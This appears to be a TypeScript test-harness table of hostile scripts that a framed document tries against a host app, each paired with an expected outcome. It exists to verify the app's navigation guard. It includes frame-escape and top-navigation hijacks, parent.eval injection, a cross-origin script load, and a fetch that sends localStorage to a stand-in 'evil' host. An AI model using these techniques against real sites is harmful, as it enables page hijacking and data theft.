// What a hostile script of the hosted document tries against the app, as
// plain data (each attack a function the harness runs in the hosted frame as
// its own script), so that a harness for another engine runs the same table.

export const EVIL = 'http://evil.kivora.test/';
/** A page of the attacker's own at the app's origin that a nested frame loads. */
export const NESTED_PATH = '/__attack/nested.html';

/**
 * What a hostile script of the hosted document tries, run in the game page's
 * own frame. `framed`: the app's guard lets the navigation through to the
 * frame, where it replaces the game page; `stays`: nothing happens at all;
 * `reloads`: the app window goes to one of the app's own addresses, `at`
 * (its path), and the app starts there afresh, whole, with the game page in
 * its frame.
 */
export const attacks: readonly {
  name: string;
  outcome: 'stays' | 'framed' | 'reloads';
  /** For `reloads`: the app window's path afterwards. */
  at?: string;
  run: (evil: string) => void;
}[] = [
  {
    name: 'top.location set by script',
    outcome: 'stays',
    run: (evil) => {
      top!.location.href = evil;
    },
  },
  {
    name: 'a _top link whose click the page stops',
    outcome: 'stays',
    run: (evil) => {
      const link = Object.assign(document.createElement('a'), { href: evil, target: '_top' });
      link.addEventListener('click', (event) => event.stopPropagation());
      document.body.append(link);
      link.click();
    },
  },
  {
    name: 'a _top form whose submission the page stops',
    outcome: 'stays',
    run: (evil) => {
      const form = Object.assign(document.createElement('form'), { action: evil, target: '_top' });
      form.addEventListener('submit', (event) => event.stopPropagation());
      document.body.append(form);
      form.requestSubmit();
    },
  },
  {
    name: 'form.submit() aimed at _top (no submit event)',
    outcome: 'stays',
    run: (evil) => {
      const form = Object.assign(document.createElement('form'), { action: evil, target: '_top' });
      document.body.append(form);
      form.submit();
    },
  },
  {
    name: 'a nested frame setting top.location',
    outcome: 'stays',
    run: () => {
      const nested = document.createElement('iframe');
      // NESTED_PATH: the attack runs as the page's own script, without this module.
      nested.src = '/__attack/nested.html';
      document.body.append(nested);
    },
  },
  {
    name: 'a javascript: URL for the app window',
    outcome: 'stays',
    run: () => {
      top!.location.href = 'javascript:void (top.pwned = true)';
    },
  },
  {
    name: 'a javascript: link put into the app document',
    outcome: 'stays',
    run: () => {
      const link = parent.document.createElement('a');
      link.href = 'javascript:void (top.pwned = true)';
      parent.document.body.append(link);
      link.click();
    },
  },
  {
    name: 'parent.eval',
    outcome: 'stays',
    run: (evil) => {
      (parent as Window & { eval: (code: string) => unknown }).eval(`location.href = '${evil}'`);
    },
  },
  {
    name: "a Function of the app's window",
    outcome: 'stays',
    run: (evil) => {
      const AppFunction = (parent as Window & { Function: FunctionConstructor }).Function;
      new AppFunction(`location.href = '${evil}'`)();
    },
  },
  {
    name: 'a link put into the app document and clicked',
    outcome: 'framed',
    run: (evil) => {
      const link = parent.document.createElement('a');
      link.href = evil;
      parent.document.body.append(link);
      link.click();
    },
  },
  {
    name: 'a form put into the app document and submitted',
    outcome: 'framed',
    run: (evil) => {
      const form = parent.document.createElement('form');
      form.action = evil;
      parent.document.body.append(form);
      form.requestSubmit();
    },
  },
  {
    name: "the app window's own open() aimed at itself",
    outcome: 'framed',
    run: (evil) => {
      parent.open(evil, '_self');
    },
  },
  {
    name: 'a script from another origin',
    outcome: 'stays',
    run: (evil) => {
      document.head.append(Object.assign(document.createElement('script'), { src: `${evil}x.js` }));
    },
  },
  {
    name: 'an injected inline event handler',
    outcome: 'stays',
    run: () => {
      document.body.insertAdjacentHTML('beforeend', '<img src="nope:" onerror="top.pwned = true">');
    },
  },
  {
    name: 'the stored preference sent elsewhere',
    outcome: 'stays',
    run: (evil) => {
      void fetch(`${evil}steal?${encodeURIComponent(JSON.stringify(localStorage))}`).catch(
        () => {},
      );
    },
  },
  {
    name: 'the app window reloaded',
    outcome: 'reloads',
    at: '/',
    run: () => {
      top!.location.reload();
    },
  },
  {
    name: "the app window's history gone to its own entry",
    outcome: 'reloads',
    at: '/',
    run: () => {
      parent.history.go(0);
    },
  },
  {
    name: "top.location set by script to one of the app's own locations",
    outcome: 'stays',
    run: () => {
      top!.location.href = '/homePage';
    },
  },
  {
    name: "a link to one of the app's own locations put into the app document and clicked",
    outcome: 'reloads',
    at: '/homePage',
    run: () => {
      const link = parent.document.createElement('a');
      link.href = '/homePage';
      parent.document.body.append(link);
      link.click();
    },
  },
  {
    name: "the app window's own open() aimed at itself, at one of the app's own locations",
    outcome: 'reloads',
    at: '/homePage',
    run: () => {
      parent.open('/homePage', '_self');
    },
  },
];
